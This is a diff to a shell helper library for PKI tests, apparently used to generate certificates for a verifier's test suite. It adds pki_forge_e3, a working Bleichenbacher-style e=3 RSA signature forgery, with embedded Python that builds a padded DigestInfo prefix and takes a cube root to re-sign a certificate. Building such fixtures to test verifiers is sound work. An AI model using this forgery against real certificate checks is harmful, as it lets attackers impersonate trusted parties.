@@ -8,6 +8,11 @@
 #                                  OUT.pem and OUT.der; ISSUER-CERT names ISSUER-CERT.pem
 #   pki_der_to_pem DER PEM
 #   pki_ec_raw_public KEY LENGTH   the last LENGTH bytes of the public key, hex
+#   pki_forge_e3 BASE.der OUT.der KEY   BASE re-signed with a low-exponent forgery
+#                                  against the e = 3 key KEY: a cube root of
+#                                  00 01 FF*8 00 DigestInfo(SHA-256 of the tbs) followed
+#                                  by free bytes, which a loose padding check accepts
+#                                  (Bleichenbacher 2006)
 
 pki_init() {
     cat > ca.cnf <<'CNF'
@@ -63,4 +68,36 @@ pki_der_to_pem() {
 
 pki_ec_raw_public() {
     openssl ec -in "$1" -pubout -outform DER 2>/dev/null | tail -c "$2" | xxd -p | tr -d '\n'
+}
+
+pki_forge_e3() {
+    python3 - "$1" "$2" "$(openssl rsa -in "$3" -noout -modulus | cut -d= -f2)" <<'PY'
+import hashlib, sys
+der = open(sys.argv[1], 'rb').read()
+n = int(sys.argv[3], 16)
+k = (n.bit_length() + 7) // 8
+def element(b, p):  # (header length, content length) at p
+    l = b[p + 1]
+    if l < 0x80: return 2, l
+    m = l - 0x80
+    return 2 + m, int.from_bytes(b[p + 2:p + 2 + m], 'big')
+h, _ = element(der, 0)
+th, tl = element(der, h)
+tbs = der[h:h + th + tl]
+prefix = b'\x00\x01' + b'\xff' * 8 + b'\x00' + bytes.fromhex('3031300d060960864801650304020105000420') \
+    + hashlib.sha256(tbs).digest()
+g = 8 * (k - len(prefix))  # bits of garbage after the DigestInfo
+lo = int.from_bytes(prefix, 'big') << g
+x = 1 << ((lo.bit_length() + 2) // 3 + 1)  # integer cube root, rounded up
+while True:
+    y = (2 * x + lo // (x * x)) // 3
+    if y >= x: break
+    x = y
+while x ** 3 < lo: x += 1
+assert (x ** 3) >> g == lo >> g
+ah, al = element(der, h + th + tl)
+alg = der[h + th + tl:h + th + tl + ah + al]
+body = tbs + alg + b'\x03\x82' + (k + 1).to_bytes(2, 'big') + b'\x00' + x.to_bytes(k, 'big')
+open(sys.argv[2], 'wb').write(b'\x30\x82' + len(body).to_bytes(2, 'big') + body)
+PY
 }
